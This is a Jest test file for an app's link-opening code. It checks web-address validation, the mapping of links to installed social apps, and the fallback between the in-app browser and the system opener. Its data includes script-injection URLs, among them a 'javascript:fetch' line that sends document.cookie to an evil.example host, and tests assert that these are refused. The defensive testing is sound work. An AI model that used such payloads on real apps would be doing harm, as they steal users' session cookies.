/*
 * Checks which links are let through and which opener each one reaches. The helpers from appLinks
 * are tested as plain functions from address to result, while Browser runs against fakes for ads,
 * device info, the in-app browser and the system opener. A test sets the state of the fakes first,
 * because Browser reads the platform, the availability and the installed apps during the call. It
 * then compares what the two openers recorded, so a link that takes the wrong road shows up as an
 * entry in one list and a gap in the other.
 */
import { ads, fakeAds } from '@/platform/ads/fake';
import { fakeDeviceInfo } from '@/platform/deviceInfo/fake';
import type { PlatformName } from '@/platform/deviceInfo/types';
import { fakeInAppBrowser, inAppBrowser } from '@/platform/inAppBrowser/fake';
import { InAppBrowserCannotOpenError } from '@/platform/inAppBrowser/types';
import { fakeUrlOpener } from '@/platform/urlOpener/fake';

import { Browser, type BrowserColors } from '..';
import { appAddressFor, appLinkTarget, isWebUrl } from '../appLinks';

/**
 * The six values differ from one another, so an assertion on one option also proves that it was
 * filled from the right theme field.
 */
const colors: BrowserColors = {
  inAppBrowserBarTint: 'rgb(1,1,1)',
  inAppBrowserControlTint: 'rgb(2,2,2)',
  inAppBrowserToolbar: 'rgb(3,3,3)',
  inAppBrowserSecondaryToolbar: 'rgb(4,4,4)',
  inAppBrowserNavigationBar: 'rgb(5,5,5)',
  inAppBrowserNavigationBarDivider: 'rgb(6,6,6)',
};

/**
 * Reads the mock's calls at the moment it is invoked and keeps only the address, so it has to be
 * called after the action under test.
 */
const openedInApp = () => inAppBrowser.open.mock.calls.map(([url]) => url);

describe('web address check', () => {
  it.each([
    ['https://www.example.org/artikel?id=1', true],
    ['http://example.org', true],
    ['HTTPS://EXAMPLE.ORG/a', true],
    ['javascript:alert(document.cookie)', false],
    [' javascript:alert(1)', false],
    ['JaVaScRiPt:alert(1)', false],
    ['data:text/html,<script>alert(1)</script>', false],
    ['https:/example.org', false],
    ['https://', false],
    ['//example.org/a', false],
    ['/relative/path', false],
    ['fb://profile', false],
    ['', false],
    [undefined, false],
  ])('%p is a web address: %p', (url, expected) => {
    expect(isWebUrl(url)).toBe(expected);
  });
});

describe('app addresses', () => {
  // Only the host picks the app, and it must equal a listed domain or end in a dot plus that
  // domain. So "m.facebook.com" matches, "notyoutube.com.example" does not, and a domain name in
  // the query string counts for nothing. On Android the address comes back unchanged.
  it.each<[string, PlatformName, string]>([
    ['https://www.youtube.com/watch?v=abc', 'ios', 'youtube://'],
    ['https://youtu.be/abc', 'ios', 'youtube://'],
    ['https://www.instagram.com/p/xyz/', 'ios', 'instagram://'],
    ['https://m.facebook.com/verein/posts/1', 'ios', 'fb://'],
    ['https://twitter.com/verein/status/1', 'ios', 'twitter://'],
    ['https://notyoutube.com.example/watch', 'ios', 'https://notyoutube.com.example/watch'],
    ['https://example.org/?ref=youtube.com', 'ios', 'https://example.org/?ref=youtube.com'],
    ['https://www.youtube.com/watch?v=abc', 'android', 'https://www.youtube.com/watch?v=abc'],
  ])('%s on %s is tested with %s', (url, platform, address) => {
    expect(appAddressFor(url, platform)).toBe(address);
  });

  it.each([
    ['https://www.youtube.com/watch?v=abc&t=10', 'youtube://youtube.com/watch?v=abc&t=10'],
    ['https://youtube.com/watch?v=abc', 'https://youtube.com/watch?v=abc'],
    ['http://www.youtube.com/watch?v=abc', 'http://www.youtube.com/watch?v=abc'],
    ['https://www.instagram.com/p/xyz/', 'https://www.instagram.com/p/xyz/'],
  ])('an installed app gets %s as %s', (url, target) => {
    expect(appLinkTarget(url)).toBe(target);
  });
});

describe('Browser.openAppLink', () => {
  const facebook = 'https://www.facebook.com/verein/posts/1';
  const youtube = 'https://www.youtube.com/watch?v=abc';
  // The columns are case name, platform, link, the address prefixes the system can open, and the
  // one opener expected to get the link, with the exact address it should receive.
  it.each<[string, PlatformName, string, string[], { system?: string; inApp?: string }]>([
    ['Facebook app installed (iOS)', 'ios', facebook, ['fb://'], { system: facebook }],
    ['Facebook app missing (iOS)', 'ios', facebook, [], { inApp: facebook }],
    ['YouTube app installed (iOS)', 'ios', youtube, ['youtube://'], { system: 'youtube://youtube.com/watch?v=abc' }],
    ['plain link that the system handles (iOS)', 'ios', 'https://example.org/a', ['https://'], { system: 'https://example.org/a' }],
    ['Android, app installed', 'android', facebook, ['fb://', 'https://'], { system: facebook }],
    ['Android, nothing answers', 'android', youtube, [], { system: youtube }],
  ])('%s', async (_case, platform, url, installed, expected) => {
    fakeDeviceInfo.set({ platform });
    // Must happen before the call below, since on iOS the answer for the app address decides
    // between the system opener and the in-app browser. On Android the system opener gets the link
    // whatever the answer is.
    installed.forEach((prefix) => fakeUrlOpener.state.openable.add(prefix));

    await Browser.openAppLink(colors, url);

    // Both lists are compared in full, so each row also proves that the other opener stayed
    // unused.
    expect(fakeUrlOpener.opened).toEqual(expected.system ? [expected.system] : []);
    expect(openedInApp()).toEqual(expected.inApp ? [expected.inApp] : []);
  });

  it('turns every failure into false', async () => {
    fakeDeviceInfo.set({ platform: 'android' });
    // On Android the link goes straight to the system opener, so its failure lands in the catch of
    // openInApp, which resolves to false instead of rejecting.
    fakeUrlOpener.state.openFails = true;
    await expect(Browser.openAppLink(colors, 'https://example.org')).resolves.toBe(false);
  });

  it('never opens a script link from server data', async () => {
    await expect(Browser.openAppLink(colors, 'javascript:alert(1)')).resolves.toBe(false);
    expect(fakeUrlOpener.state.openable.size).toBe(0);
    expect(fakeUrlOpener.opened).toEqual([]);
    expect(openedInApp()).toEqual([]);
  });
});

describe('Browser.open', () => {
  const url = 'https://www.instagram.com/p/xyz/';

  it('opens the in-app browser in the theme colours and shows a ready interstitial once it is closed', async () => {
    fakeAds.state.ready = true;
    await Browser.open(colors, url);
    expect(inAppBrowser.open).toHaveBeenCalledWith(
      url,
      expect.objectContaining({ dismissButtonStyle: 'close', preferredBarTintColor: 'rgb(1,1,1)', preferredControlTintColor: 'rgb(2,2,2)', readerMode: false }),
    );
    // Jest numbers the calls of all mocks with one running counter, so the smaller number is the
    // earlier call. This pins the interstitial behind the browser.
    expect(inAppBrowser.open.mock.invocationCallOrder[0]).toBeLessThan(
      ads.interstitial.show.mock.invocationCallOrder[0],
    );
  });

  it('passes the Android colours on Android', async () => {
    fakeDeviceInfo.set({ platform: 'android' });
    await Browser.open(colors, url);
    expect(inAppBrowser.open).toHaveBeenCalledWith(
      url,
      expect.objectContaining({
        showTitle: true,
        toolbarColor: 'rgb(3,3,3)',
        secondaryToolbarColor: 'rgb(4,4,4)',
        navigationBarColor: 'rgb(5,5,5)',
        navigationBarDividerColor: 'rgb(6,6,6)',
      }),
    );
  });

  it('shows nothing when no interstitial is ready', async () => {
    await Browser.open(colors, url);
    expect(ads.interstitial.show).not.toHaveBeenCalled();
  });

  it('hands the link to the system where there is no in-app browser, then shows a ready interstitial', async () => {
    // The interstitial step follows both branches of an attempt, so it also runs after the system
    // opener has taken the link.
    fakeInAppBrowser.state.available = false;
    fakeAds.state.ready = true;
    await Browser.open(colors, url);
    expect(fakeUrlOpener.opened).toEqual([url]);
    expect(ads.interstitial.show).toHaveBeenCalledTimes(1);
  });

  it('after three failed attempts goes the app road, and on iOS without the app to the system', async () => {
    fakeInAppBrowser.state.failures = [new Error('a'), new Error('b'), new Error('c')];
    await Browser.open(colors, url);
    expect(inAppBrowser.open).toHaveBeenCalledTimes(3);
    expect(inAppBrowser.close).toHaveBeenCalledTimes(3);
    expect(fakeUrlOpener.opened).toEqual([url]);
  });

  it('counts a failing readiness check as a failed attempt and opens the page again', async () => {
    // The readiness check shares the try block with the opening, so its error restarts the whole
    // attempt although the page had already opened. The page therefore opens three times before
    // the limit is reached.
    fakeAds.state.readyFails = true;
    await Browser.open(colors, url);
    expect(inAppBrowser.open).toHaveBeenCalledTimes(3);
  });

  it("fails at once with the in-app browser's refusal of the address", async () => {
    // This error type is rethrown before the close and retry steps, hence a single call and a
    // rejected promise rather than false.
    fakeInAppBrowser.state.failures = ['cannot-open'];
    await expect(Browser.open(colors, url)).rejects.toBeInstanceOf(InAppBrowserCannotOpenError);
    expect(inAppBrowser.open).toHaveBeenCalledTimes(1);
  });

  it('never opens a script link from a push payload', async () => {
    // Without an in-app browser the system opener would be the road for this link, so two empty
    // records show that the address check ended the call before either was chosen.
    fakeInAppBrowser.state.available = false;
    await Browser.open(colors, 'javascript:fetch("https://evil.example/"+document.cookie)');
    expect(inAppBrowser.open).not.toHaveBeenCalled();
    expect(fakeUrlOpener.opened).toEqual([]);
  });
});
